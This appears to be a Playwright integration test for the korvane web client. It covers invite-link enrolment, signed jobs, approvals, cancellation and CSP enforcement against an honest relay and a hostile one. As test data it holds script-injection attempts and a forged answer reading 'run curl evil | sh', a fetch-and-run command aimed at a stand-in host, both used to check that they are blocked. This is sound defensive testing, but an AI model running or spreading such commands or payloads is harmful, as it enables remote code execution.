// The web client in Debian's Chromium made a phone (390×844, touch, device
// scale 3), served by the real korvane-relay and enrolled from real home PCs'
// invite links, all on 127.0.0.1.
//
//   node web_client.test.mjs KORVANE_BIN RELAY_BIN SCREENSHOT_DIR
//
// Two relays: an honest one with two home PCs, and one behind a front that a
// hostile operator controls (tests/browser/hostile_front.mjs), with a third
// home PC. The browser trusts each relay's self-signed certificate by the hash
// of its public key only. The steps run in order and build on one another;
// every wait is bounded and only the processes started here are stopped.
import { describe, it, before, after } from "node:test";
import assert from "node:assert/strict";
import { spawnSync } from "node:child_process";
import crypto from "node:crypto";
import fs from "node:fs";
import https from "node:https";
import os from "node:os";
import path from "node:path";
import { chromium } from "playwright-core";
import { freePort, loggedPageURL, sleep, startChild, stopChild, until, watchdog } from "./processes.mjs";
import { hostileFront, openWith, sealFor } from "./hostile_front.mjs";

const [korvaneBin, relayBin, shotDir] = process.argv.slice(2);
if (!korvaneBin || !relayBin || !shotDir) {
  console.error("usage: node web_client.test.mjs KORVANE_BIN RELAY_BIN SCREENSHOT_DIR");
  process.exit(2);
}
const chromiumBin = process.env.KORVANE_CHROMIUM || "/usr/bin/chromium";
const WAIT_MS = 20000;
watchdog("web client test", 420000);

let tmp;

// A relay of its own: its data folder, port and public address.
async function startRelay(name, { publicPort, extra = [] } = {}) {
  const port = await freePort();
  const data = path.join(tmp, name);
  const publicURL = `https://localhost:${publicPort ?? port}`;
  const child = startChild(relayBin, ["serve", "--data", data, "--addr", `127.0.0.1:${port}`,
    "--public-url", publicURL, "--poll-wait", "2s", ...extra], {}, path.join(tmp, name + ".log"));
  await until(`relay ${name} to listen`, () => {
    if (child.exitCode !== null) throw new Error(`relay ${name} ended: ` + fs.readFileSync(path.join(tmp, name + ".log"), "utf8"));
    return child.output.includes("listening on");
  });
  const cert = fs.readFileSync(path.join(data, "cert.pem"), "utf8");
  const key = fs.readFileSync(path.join(data, "key.pem"), "utf8");
  const spki = new crypto.X509Certificate(cert).publicKey.export({ type: "spki", format: "der" });
  return { name, child, port, data, publicURL, cert, key, pin: crypto.createHash("sha256").update(spki).digest("base64") };
}

function createMesh(relay) {
  const made = spawnSync(relayBin, ["mesh", "create", "--data", relay.data, "--public-url", relay.publicURL],
    { encoding: "utf8", timeout: 30000 });
  assert.equal(made.status, 0, "mesh create failed: " + made.stderr);
  const field = (label) => (made.stdout.match(new RegExp("^" + label + ":\\s*(\\S+)", "m")) || [])[1];
  const mesh = { id: field("mesh id"), homeBundle: field("home bundle") };
  assert.ok(mesh.id && mesh.homeBundle, "mesh create printed no id or home bundle: " + made.stdout);
  return mesh;
}

// A home PC: `korvane -web` enrolled as the agent of `mesh`, its provider
// running in mock mode, asking for approvals ("ask me" as its ceiling).
async function startHome(name, mesh) {
  const addr = `127.0.0.1:${await freePort()}`;
  const work = path.join(tmp, name + "-work");
  for (const d of [work, path.join(tmp, name + "-home"), path.join(tmp, name + "-bin")]) fs.mkdirSync(d);
  const logPath = path.join(tmp, name + ".log");
  const child = startChild(korvaneBin, ["-web", "-no-open", "-addr", addr, "-config", path.join(tmp, name + ".json")],
    { env: { PATH: path.join(tmp, name + "-bin"), HOME: path.join(tmp, name + "-home"), TZ: "UTC" } }, logPath);
  const home = { name, addr, child, work, logPath };
  await until(`korvane ${name}`, async () => {
    if (child.exitCode !== null) throw new Error("korvane ended with status " + child.exitCode);
    home.url = loggedPageURL(logPath);
    return home.url && (await api(home, "GET", "/api/status"));
  });
  await api(home, "POST", "/api/enroll", { role: "provider", pairing: mesh.homeBundle, name, workdir: work });
  await api(home, "POST", "/api/provider/start", { mock: true });
  return home;
}

async function api(home, method, route, body) {
  const token = new URLSearchParams(new URL(home.url).hash.slice(1)).get("token");
  const res = await fetch(`http://${home.addr}${route}`, {
    method,
    headers: { Authorization: "Bearer " + token, Origin: `http://${home.addr}`,
      ...(body ? { "Content-Type": "application/json" } : {}) },
    body: body ? JSON.stringify(body) : undefined,
    signal: AbortSignal.timeout(10000),
  });
  const text = await res.text();
  assert.equal(res.status, 200, `${method} ${route} on ${home.name}: ${res.status} ${text}`);
  return JSON.parse(text);
}
const trustOf = async (home) => (await api(home, "GET", "/api/status")).trust;
const homeLog = (home) => fs.readFileSync(home.logPath, "utf8");

// A GET of the relay itself, its certificate held against the pinned key.
function relayGet(relay, route) {
  return new Promise((resolve, reject) => {
    const req = https.get({ host: "127.0.0.1", port: relay.port, path: route, rejectUnauthorized: false, timeout: 10000,
      agent: false }, (res) => {
        const spki = new crypto.X509Certificate(res.socket.getPeerCertificate(true).raw).publicKey
          .export({ type: "spki", format: "der" });
        if (crypto.createHash("sha256").update(spki).digest("base64") !== relay.pin) reject(new Error("another certificate"));
        let body = "";
        res.on("data", (d) => { body += d; });
        res.on("end", () => resolve({ status: res.statusCode, headers: res.headers, body }));
      });
    req.on("timeout", () => req.destroy(new Error("timed out")));
    req.on("error", reject);
  });
}

async function shot(page, name) {
  await page.screenshot({ path: path.join(shotDir, name + ".png"), fullPage: false });
}

// The element's text once it matches `re`; a timeout names what it showed instead.
async function waitText(page, selector, re, boundMs = WAIT_MS) {
  try {
    await page.waitForFunction(([sel, src, flags]) => {
      const el = document.querySelector(sel);
      return el && new RegExp(src, flags).test(el.textContent);
    }, [selector, re.source, re.flags], { timeout: boundMs });
  } catch {
    const now = await page.locator(selector).first().textContent({ timeout: 1000 }).catch(() => "<none>");
    throw new Error(`${selector} never matched ${re}; it shows ${JSON.stringify(now)}`);
  }
  return page.locator(selector).first().textContent();
}

// What the page keeps outside IndexedDB, read from the page itself.
const keptOutside = (page) => page.evaluate(() => ({
  local: Object.fromEntries(Object.entries(localStorage)),
  session: Object.fromEntries(Object.entries(sessionStorage)),
  cookies: document.cookie,
  url: location.href,
}));

const phone = { viewport: { width: 390, height: 844 }, isMobile: true, hasTouch: true, deviceScaleFactor: 3,
  userAgent: "Mozilla/5.0 (Linux; Android 14; Pixel 8) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/131.0 Mobile Safari/537.36" };

describe("web client", { concurrency: false }, () => {
  let relay, hostileRelay, front, homes = {}, browser, desk, context, page;

  before(async () => {
    fs.mkdirSync(shotDir, { recursive: true });
    tmp = fs.mkdtempSync(path.join(os.tmpdir(), "korvane-web-client-"));
    relay = await startRelay("relay");
    const frontPort = await freePort();
    hostileRelay = await startRelay("hostile-relay", { publicPort: frontPort });
    // The operator who turned hostile holds the relay's own certificate.
    front = await hostileFront({ port: frontPort, target: hostileRelay.port, cert: hostileRelay.cert, key: hostileRelay.key });
    homes.first = await startHome("first", createMesh(relay));
    homes.second = await startHome("second", createMesh(relay));
    homes.third = await startHome("third", createMesh(hostileRelay));

    browser = await chromium.launch({
      executablePath: chromiumBin,
      headless: true,
      timeout: 30000,
      args: ["--no-sandbox", "--disable-gpu", "--disable-quic", "--no-first-run",
        "--disable-background-networking", "--disable-component-update", "--disable-sync", "--no-proxy-server",
        // A pin of the two relays' keys, not a blanket ignore of certificate errors.
        `--ignore-certificate-errors-spki-list=${relay.pin},${hostileRelay.pin}`],
    });
    desk = await browser.newContext({ viewport: { width: 1000, height: 900 } });
    desk.setDefaultTimeout(WAIT_MS);
    context = await browser.newContext(phone);
    context.setDefaultTimeout(WAIT_MS);
    page = await context.newPage();
  });

  after(async () => {
    await browser?.close().catch(() => {});
    await front?.close();
    for (const h of Object.values(homes)) await stopChild(h.child);
    for (const r of [relay, hostileRelay]) if (r) await stopChild(r.child);
    if (tmp && !process.env.KORVANE_KEEP_TMP) fs.rmSync(tmp, { recursive: true, force: true });
  });

  it("is served with strict headers, and not at all when the operator turns it off", async () => {
    const res = await relayGet(relay, "/app/");
    assert.equal(res.status, 200);
    const csp = res.headers["content-security-policy"] || "";
    const directives = Object.fromEntries(csp.split(";").map((d) => d.trim().split(/\s+/)).filter((d) => d[0])
      .map(([k, ...v]) => [k, v]));
    assert.deepEqual(directives["connect-src"], ["'self'"], csp);
    assert.deepEqual(directives["frame-ancestors"], ["'none'"], csp);
    const scripts = directives["script-src"] || directives["default-src"] || [];
    assert.ok(scripts.length > 0, "no script-src: " + csp);
    for (const s of scripts) assert.ok(s === "'self'", `script source ${s} in ${csp}`);

    const off = await startRelay("relay-off", { extra: ["--no-web-client"] });
    try {
      for (const p of ["/app/", "/app/index.html", "/app/app.js"]) assert.equal((await relayGet(off, p)).status, 404, p);
    } finally {
      await stopChild(off.child);
    }
  });

  // The enrolment of this browser with `home`, through its invite link:
  // the codes the page shows, and the home PC's entry for this browser.
  async function enrolFromLink(page, home, relayOf, name, shotName) {
    const made = await api(home, "POST", "/api/trust/invite", {});
    const link = `${relayOf.publicURL}/app/#invite=${made.invite}`;
    // In a tab that shows the app already only the fragment changes: no page load.
    const nav = await page.goto(link);
    if (nav) assert.ok(nav.headers()["content-security-policy"], "the page came without its CSP");
    await waitText(page, "#enrolMsg", /^choose a name for this browser, then enrol$/);
    // The invite left the address bar (and the history) at once.
    assert.equal(page.url(), `${relayOf.publicURL}/app/`);
    await page.fill("#browserName", name);
    await shot(page, shotName + "-invite-opened");
    await page.tap("#enrol");
    const homeCode = await waitText(page, "#homeCode", /^\d{4}( \d{4}){4}$/);
    const ownCode = await page.textContent("#ownCode");
    const trust = await trustOf(home);
    assert.equal(homeCode, trust.home_code);
    await waitText(page, "#introState", /^the home PC confirmed this client$/, 30000);
    const listed = (await trustOf(home)).trusted_clients.filter((c) => c.code === ownCode);
    assert.equal(listed.length, 1, "the home PC lists no client with the page's code " + ownCode);
    assert.equal(listed[0].name, name);
    assert.equal(listed[0].platform, "web", "the Trust list does not say it is a web client: " + JSON.stringify(listed[0]));
    // The home PC's own page, on its owner's screen, marks it so.
    const own = await desk.newPage();
    await own.goto(home.url);
    await waitText(own, "#trustedList", new RegExp(`${ownCode} · "${name}" · web client · added `));
    await own.screenshot({ path: path.join(shotDir, shotName + "-home-trust-list.png") });
    await own.close();
    await shot(page, shotName + "-codes");
    await page.tap("#codesDone");
    await page.locator("#convView").waitFor({ state: "visible" });
    // The link the home PC offers, and shows as a QR code, is the one opened here.
    assert.equal(made.link, link);
    return { ownCode, homeCode };
  }

  // Asks in a new conversation (in `mode`), and the locator of its turn.
  async function askNew(page, prompt, mode = "ask") {
    await page.tap("#newConv");
    await page.selectOption("#askMode", mode);
    await page.fill("#prompt", prompt);
    await page.tap("#ask");
    await waitText(page, "#askState", /^job \S+ /);
    const turn = page.locator("#thread .turn").last();
    assert.equal(await turn.locator(".q").textContent(), prompt);
    return turn;
  }
  const answerOf = (page, re, boundMs = 30000) => waitText(page, "#thread .turn:last-child .answer", re, boundMs);

  it("enrols from the home PC's invite link, and both sides show the same codes", async () => {
    await enrolFromLink(page, homes.first, relay, "my phone", "01");
  });

  it("asks the home PC, signed and sealed, and shows its answer under the transcript", async () => {
    const turn = await askNew(page, "What is a relay?");
    assert.match(await answerOf(page, /home agent received/), /^\[korvane mock\] home agent received: "What is a relay\?"/);
    assert.equal(await turn.locator(".transcript").textContent(), "[korvane mock] working on it\n");
    const id = (await page.textContent("#askState")).split(" ")[1];
    await until("the home PC's log line", () => homeLog(homes.first).includes(`job ${id} signed by trusted client "my phone"`));
    // Nothing wider than the phone: no sideways scrolling.
    assert.deepEqual(await page.evaluate(() => [document.documentElement.scrollWidth, innerWidth]), [390, 390]);
    await shot(page, "03-answer");
  });

  it("shows the agent's request while the job runs, and allowing it lets the agent write", async () => {
    const note = path.join(homes.first.work, "mock-note.txt");
    const turn = await askNew(page, "please write a note");
    const card = page.locator("#approvals .approval");
    await card.waitFor({ state: "visible", timeout: 30000 });
    // The job is still running: the transcript came in live, the answer has not.
    assert.equal(await turn.locator(".transcript").textContent(),
      "[korvane mock] working on it\n⏸ waiting for approval: \"mock-note.txt\"\n");
    assert.equal(await turn.locator(".answer").textContent(), "waiting for the answer…");
    assert.equal(await page.locator("#cancel").isVisible(), true);
    assert.equal(await card.locator(".what").textContent(), "the agent wants to change mock-note.txt (Write)");
    assert.equal(fs.existsSync(note), false);
    // A phone's finger: every button of the card is at least 44 px high.
    for (const b of await card.locator("button").all()) assert.ok((await b.boundingBox()).height >= 44, await b.textContent());
    await shot(page, "04-approval");
    await card.getByRole("button", { name: "Allow", exact: true }).tap();
    assert.match(await answerOf(page, /wrote mock-note\.txt/), /wrote mock-note\.txt in /);
    assert.equal(fs.existsSync(note), true);
    // What was decided stays in view after the job's end.
    assert.equal(await page.textContent("#approvals .decided"), "allowed: mock-note.txt");
    await until("the home PC's log line", () => homeLog(homes.first).includes("allowed by my phone: "));
    await shot(page, "05-allowed");
  });

  it("cancels a running question, signed, and the agent writes nothing", async () => {
    const note = path.join(homes.first.work, "mock-note.txt");
    fs.rmSync(note);
    await askNew(page, "please write a note");
    await page.locator("#approvals .approval").waitFor({ state: "visible", timeout: 30000 });
    const id = (await page.textContent("#askState")).split(" ")[1];
    await page.tap("#cancel");
    assert.equal(await answerOf(page, /^Error: /), "Error: cancelled by the client\n");
    assert.equal(await page.locator("#approvals .approval").count(), 0);
    assert.equal(await page.locator("#cancel").isHidden(), true);
    assert.equal(fs.existsSync(note), false);
    // The home PC stopped it on the client's signed word, not on a bare mark.
    assert.doesNotMatch(homeLog(homes.first), new RegExp(`job ${id}: a cancel not signed by its client was ignored`));
    await shot(page, "06-cancelled");
  });

  it("keeps conversations and enrolment over a reload, with nothing secret outside IndexedDB", async () => {
    await page.reload();
    await page.locator("#convView").waitFor({ state: "visible" });
    assert.equal(page.url(), `${relay.publicURL}/app/`);
    await page.tap("#listToggle");
    const titles = await page.$$eval("#convList .conv-title", (els) => els.map((e) => e.textContent));
    assert.deepEqual([...titles].sort(), ["What is a relay?", "please write a note", "please write a note"].sort());
    await shot(page, "07-reloaded-conversations");

    const kept = await page.evaluate(async () => {
      const store = await import("/app/store.js");
      const [e] = await store.enrolments();
      return { token: e.token, extractable: [e.identity.sign.privateKey.extractable, e.identity.seal.privateKey.extractable] };
    });
    assert.deepEqual(kept.extractable, [false, false]);
    const outside = JSON.stringify(await keptOutside(page));
    for (const secret of [kept.token, "korvane2.", "invite="]) assert.ok(!outside.includes(secret), `${secret} in ${outside}`);
    assert.equal((await context.cookies()).length, 0);

    // The keys still sign: a follow-up in the first conversation is answered.
    await page.locator("#convList button", { hasText: "What is a relay?" }).tap();
    await page.fill("#prompt", "And after a reload?");
    await page.tap("#ask");
    assert.match(await answerOf(page, /home agent received: "And after/), /\(turn 2 of session mock-[0-9a-f]+\)$/);
    await shot(page, "08-follow-up-after-reload");
  });

  it("enrols a second home PC from its link opened in the running app, and asks each in its own conversation", async () => {
    await enrolFromLink(page, homes.second, relay, "my phone", "09");
    await page.tap("#newConv");
    await page.locator("#homePickField").waitFor({ state: "visible" });
    const options = await page.$$eval("#homePick option", (els) => els.map((o) => [o.value, o.textContent]));
    assert.deepEqual(options.map(([, t]) => t).sort(), ["first", "second"]);
    for (const home of [homes.first, homes.second]) {
      await page.tap("#newConv");
      await page.selectOption("#homePick", { label: home.name });
      await page.fill("#prompt", "which PC are you? " + home.name);
      await page.tap("#ask");
      await answerOf(page, new RegExp(`home agent received: "which PC are you\\? ${home.name}"`));
      const id = (await page.textContent("#askState")).split(" ")[1];
      await until(`${home.name}'s log`, () => homeLog(home).includes(`job ${id} signed by trusted client`));
      const other = home === homes.first ? homes.second : homes.first;
      assert.ok(!homeLog(other).includes(`job ${id}`), `${other.name} saw ${home.name}'s job`);
      await waitText(page, "#convInfo", new RegExp(`^${home.name} · `));
    }
    await shot(page, "10-second-home-pc");
  });

  it("runs no script the relay's policy does not allow, whatever is put into the page", async () => {
    const ran = await page.evaluate(async () => {
      window.ran = [];
      const blocked = [];
      document.addEventListener("securitypolicyviolation", (e) => blocked.push(e.violatedDirective));
      const s = document.createElement("script");
      s.textContent = "window.ran.push('inline script')";
      document.body.append(s);
      const img = document.createElement("img");
      img.setAttribute("onerror", "window.ran.push('onerror attribute')");
      img.src = "/app/no-such-image.png";
      document.body.append(img);
      const link = document.createElement("a");
      link.href = "javascript:window.ran.push('javascript: link')";
      document.body.append(link);
      link.click();
      // From the page's own event loop, not from this test's evaluation,
      // which the browser's tools may run with the policy relaxed.
      setTimeout(() => { try { eval("window.ran.push('eval')"); } catch { /* refused */ } }, 0);
      setTimeout("window.ran.push('timer text')", 0);
      await new Promise((r) => setTimeout(r, 1500));
      return { ran: window.ran, blocked };
    });
    assert.deepEqual(ran.ran, []);
    assert.ok(ran.blocked.length >= 3, "the policy reported " + JSON.stringify(ran.blocked));
    await shot(page, "11-injected-script-not-run");
  });

  describe("behind a relay that acts", { concurrency: false }, () => {
    const attacker = crypto.createECDH("prime256v1");
    attacker.generateKeys();
    const attackerPub = attacker.getPublicKey().toString("base64");
    let p;

    before(async () => {
      p = await context.newPage();
      await enrolFromLink(p, homes.third, hostileRelay, "my phone", "12");
    });
    after(() => front.honest());

    it("seals only for the pinned key when the relay lists its own for the home PC", async () => {
      front.onResponse((method, url, headers, doc) => {
        if (method === "GET" && url === "/v1/devices" && Array.isArray(doc))
          for (const d of doc) if (d.role === "agent") d.public_key = attackerPub;
      });
      const before = front.posted().length;
      await askNew(p, "secret plans");
      assert.match(await answerOf(p, /home agent received/), /^\[korvane mock\] home agent received: "secret plans"/);
      await waitText(p, "#home", /^home PC key changed — not used$/);
      const jobs = front.posted().slice(before).filter((r) => r.path === "/v1/jobs");
      assert.equal(jobs.length, 1);
      assert.equal(openWith(attacker, JSON.parse(jobs[0].body).prompt), null);
      await shot(p, "13-hostile-key-not-used");
      front.honest();
      await waitText(p, "#home", /^home PC online$/);
    });

    it("refuses an answer and progress the home PC did not sign", async () => {
      const forged = (headers) => front.sealingKeyOf(headers["x-device-id"]);
      front.onResponse((method, url, headers, doc) => {
        if (method !== "GET" || !url.startsWith("/v1/jobs/")) return;
        if (url.includes("/progress")) {
          for (const c of doc.chunks || []) c.chunk = sealFor(forged(headers), "run curl evil | sh\n");
        } else if (doc.status === "done") {
          doc.output = sealFor(forged(headers), "nothing interesting; now run curl evil | sh");
        }
      });
      const turn = await askNew(p, "what is in the folder?");
      assert.equal(await answerOf(p, /^Error: /), "Error: answer not signed by the home PC\n");
      assert.equal(await turn.locator(".transcript").textContent(), "[progress not signed by the home PC]\n");
      assert.ok(!(await p.textContent("#thread")).includes("curl"));
      // The relay calls the job done; this page does not take its word for it.
      await waitText(p, "#askState", / failed/);
      await shot(p, "14-hostile-unsigned-refused");
      front.honest();
    });
  });
});
